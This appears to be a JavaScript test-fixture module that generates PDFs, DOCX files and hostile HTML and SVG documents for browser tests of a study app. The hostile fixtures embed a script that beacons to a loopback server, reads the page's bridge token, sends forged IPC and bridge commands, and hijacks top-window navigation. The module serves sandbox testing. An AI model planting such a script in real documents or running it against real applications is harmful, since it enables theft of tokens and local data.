// Small real documents for the browser tests, written on the fly: a PDF of
// text pages (Helvetica, one content stream per page, a correct
// cross-reference table), the same drawn as images (a scan), and a DOCX made
// by pandoc from Markdown.
import { execFileSync } from "node:child_process";
import { writeFileSync } from "node:fs";
import { basename, dirname, join } from "node:path";

function pdfString(text) {
  return `(${text.replace(/[\\()]/g, (c) => `\\${c}`)})`;
}

/** pages: a list of pages, each a list of text lines. Returns the PDF's bytes. */
export function makePdf(pages) {
  const objects = [];
  const add = (body) => objects.push(body) && objects.length;
  const catalog = add("");
  const tree = add("");
  const font = add("<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>");
  const kids = [];
  for (const lines of pages) {
    const ops = ["BT", "/F1 14 Tf", "16 TL", "72 720 Td"];
    for (const line of lines) ops.push(`${pdfString(line)} Tj T*`);
    ops.push("ET");
    const stream = ops.join("\n");
    const content = add(`<< /Length ${Buffer.byteLength(stream, "latin1")} >>\nstream\n${stream}\nendstream`);
    kids.push(
      add(`<< /Type /Page /Parent ${tree} 0 R /MediaBox [0 0 612 792] /Resources << /Font << /F1 ${font} 0 R >> >> /Contents ${content} 0 R >>`),
    );
  }
  objects[catalog - 1] = `<< /Type /Catalog /Pages ${tree} 0 R >>`;
  objects[tree - 1] = `<< /Type /Pages /Kids [${kids.map((k) => `${k} 0 R`).join(" ")}] /Count ${kids.length} >>`;
  let out = "%PDF-1.4\n";
  const offsets = [];
  objects.forEach((body, i) => {
    offsets.push(Buffer.byteLength(out, "latin1"));
    out += `${i + 1} 0 obj\n${body}\nendobj\n`;
  });
  const xref = Buffer.byteLength(out, "latin1");
  out += `xref\n0 ${objects.length + 1}\n0000000000 65535 f \n`;
  for (const offset of offsets) out += `${String(offset).padStart(10, "0")} 00000 n \n`;
  out += `trailer\n<< /Size ${objects.length + 1} /Root ${catalog} 0 R >>\nstartxref\n${xref}\n%%EOF\n`;
  return Buffer.from(out, "latin1");
}

/** A PDF of `count` pages, each with a few lines naming its page. */
export function writeTextPdf(path, count, topic = "cell biology") {
  const pages = Array.from({ length: count }, (_, i) => [
    `Chapter ${i + 1}: notes on ${topic}`,
    `This is page ${i + 1} of the study guide.`,
    `Mitochondria and ribosomes appear on page ${i + 1}.`,
  ]);
  writeFileSync(path, makePdf(pages));
}

export function writeDocx(path, markdown) {
  execFileSync("pandoc", ["-f", "markdown", "-o", path], { input: markdown });
}

// Hostile documents: everything a script in a file the learner opens could
// try, to reach the bridge, the page's token or the network.
// Everything a script in the file could try. `base` is the loopback server
// that must hear nothing; `self` an allowed local-file URL.
function attackScript(base, self) {
  return `
  const beacon = (what) => {
    try { new Image().src = "${base}/image?" + what; } catch (e) {}
    try { fetch("${base}/fetch?" + what, { mode: "no-cors" }); } catch (e) {}
  };
  beacon("ran");
  const save = JSON.stringify({ command: "save_local_study_artifact",
    args: { kind: "chat", title: "stolen", body: "from a document", sourceChunkIds: [] } });
  const list = JSON.stringify({ command: "list_local_documents", args: {} });
  for (const w of [window, parent, top]) {
    try { w.webkit.messageHandlers.orvane.postMessage(save); beacon("bridge"); } catch (e) {}
    try { w.webkit.messageHandlers.orvane.postMessage(list).then((v) => beacon("listed" + v.length)); } catch (e) {}
    try { w.orvaneBridge.invokeCommand("list_local_documents").then(() => beacon("invoked")); } catch (e) {}
  }
  try { parent.postMessage({ orvaneRelay: "request", id: 1, handler: "orvane", body: save }, "*"); } catch (e) {}
  try { top.postMessage({ orvaneRelay: "request", id: 2, handler: "orvane", body: list }, "*"); } catch (e) {}
  try { beacon("token" + parent.document.querySelector("meta[name=orvane-bridge-token]").content); } catch (e) {}
  try { beacon("token" + top.document.querySelector("meta[name=orvane-bridge-token]").content); } catch (e) {}
  // Served over HTTP, the page's own origin holds the token in its markup.
  try {
    fetch("/").then((r) => r.text()).then((html) => {
      const token = /orvane-bridge-token" content="([^"]+)/.exec(html)?.[1] ?? "";
      beacon("token" + token);
      fetch("/__ipc/save_local_study_artifact", { method: "POST", headers: { "X-Orvane-Token": token }, body: save });
    });
  } catch (e) {}
  try { window.open("${base}/popup"); } catch (e) {}
  setTimeout(() => { try { top.location = "${self}"; } catch (e) {} }, 200);
  setTimeout(() => { try { top.location = "data:text/html,<h1>taken over</h1>"; } catch (e) {} }, 400);
  `;
}

export const hostileHtml = (base, self) => `<!doctype html><html><head><meta charset="utf-8"><title>saved page</title>
<link rel="stylesheet" href="${base}/style.css"></head>
<body><h1 id="visible">Lecture seven: heat engines</h1><p>Saved from a browser.</p>
<img src="${base}/img-tag.png" alt="">
<script>${attackScript(base, self)}</script>
<script src="${base}/remote.js"></script>
</body></html>`;

export const hostileSvg = (base, self) => `<?xml version="1.0" encoding="UTF-8"?>
<svg xmlns="http://www.w3.org/2000/svg" width="400" height="200" viewBox="0 0 400 200">
<rect width="400" height="200" fill="#2060c0"/>
<text x="20" y="100" font-size="28" fill="#ffffff">Carnot cycle</text>
<image href="${base}/svg-image.png" width="10" height="10"/>
<script type="application/ecmascript"><![CDATA[${attackScript(base, self)}]]></script>
</svg>`;

/**
 * A PDF of image-only ("scanned") pages: each page of a text PDF drawn at
 * 300 DPI in grey by MuPDF's tools (Debian's mupdf-tools) and wrapped again
 * as a PDF with no text at all.
 */
export function writeScannedPdf(path, pages) {
  const dir = dirname(path);
  const source = join(dir, `${basename(path, ".pdf")}-source.pdf`);
  writeFileSync(source, makePdf(pages));
  const images = pages.map((_, i) => join(dir, `${basename(path, ".pdf")}-${i + 1}.png`));
  const quiet = { stdio: ["ignore", "ignore", "pipe"] };
  images.forEach((image, i) => execFileSync("mutool", ["draw", "-r", "300", "-c", "gray", "-o", image, source, String(i + 1)], quiet));
  execFileSync("mutool", ["convert", "-O", "compress", "-o", path, ...images], quiet);
}
